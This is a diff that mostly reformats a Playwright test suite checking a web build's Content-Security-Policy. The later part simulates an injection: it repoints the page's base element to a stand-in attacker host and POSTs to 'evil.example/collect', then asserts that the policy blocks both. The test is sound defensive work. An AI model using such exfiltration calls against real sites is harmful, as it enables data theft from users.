@@ -18,13 +18,19 @@ function directives(policy: string): Record<string, string[]> {
 }
 
 test.describe('Content-Security-Policy of the web build', () => {
-  test("the page names its own scripts, the backend and the issuer, and allows each inline script by its hash", async ({ request }) => {
+  test('the page names its own scripts, the backend and the issuer, and allows each inline script by its hash', async ({
+    request,
+  }) => {
     const html = await (await request.get(`${APP}/home/schedule`)).text();
     const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]+)">/.exec(html);
     expect(meta, 'the policy meta element').not.toBeNull();
     // Before anything else the page loads.
-    expect(html.indexOf(meta![0])).toBeLessThan(html.search(/<style|<script|<link rel="stylesheet"/));
-    const policy = directives(meta![1].replace(/&#39;|&quot;/g, (m) => (m === '&#39;' ? "'" : '"')));
+    expect(html.indexOf(meta![0])).toBeLessThan(
+      html.search(/<style|<script|<link rel="stylesheet"/),
+    );
+    const policy = directives(
+      meta![1].replace(/&#39;|&quot;/g, (m) => (m === '&#39;' ? "'" : '"')),
+    );
 
     const inline = [...html.matchAll(/<script>([\s\S]*?)<\/script>/g)].map(
       ([, body]) => `'sha256-${createHash('sha256').update(body).digest('base64')}'`,
@@ -52,8 +58,17 @@ test.describe('Content-Security-Policy of the web build', () => {
     expect(await page.evaluate(() => getComputedStyle(document.body).position)).toBe('fixed');
     const tabBar = homeTabBar(page);
     await expect(tabBar).toBeVisible();
-    expect(await tabBar.evaluate((el) => [getComputedStyle(el).display, el.getBoundingClientRect().height >= 50])).toEqual(['flex', true]);
-    expect(await page.evaluate(() => getComputedStyle(document.documentElement).getPropertyValue('--ion-color-primary').trim())).toBe('#0a6e5c');
+    expect(
+      await tabBar.evaluate((el) => [
+        getComputedStyle(el).display,
+        el.getBoundingClientRect().height >= 50,
+      ]),
+    ).toEqual(['flex', true]);
+    expect(
+      await page.evaluate(() =>
+        getComputedStyle(document.documentElement).getPropertyValue('--ion-color-primary').trim(),
+      ),
+    ).toBe('#0a6e5c');
     await settle(page);
     await app.shot('csp-home');
     expect(policyViolations.seen).toEqual([]);
@@ -70,10 +85,14 @@ test.describe('Content-Security-Policy of the web build', () => {
       document.body.append(plugin);
       // The page's one base element decides; pointing it elsewhere is what an injection would do.
       document.querySelector('base')!.href = 'https://evil.example/';
-      await fetch('https://evil.example/collect', { method: 'POST', body: 'x' }).catch(() => undefined);
+      await fetch('https://evil.example/collect', { method: 'POST', body: 'x' }).catch(
+        () => undefined,
+      );
       await new Promise((resolve) => setTimeout(resolve, 300));
     });
-    expect(await page.evaluate(() => (window as unknown as { __planted?: string }).__planted)).toBeUndefined();
+    expect(
+      await page.evaluate(() => (window as unknown as { __planted?: string }).__planted),
+    ).toBeUndefined();
     await expect.poll(() => policyViolations.seen.length).toBeGreaterThanOrEqual(5);
     const refused = policyViolations.take().map(({ directive, blocked }) => [directive, blocked]);
     expect(refused).toEqual(
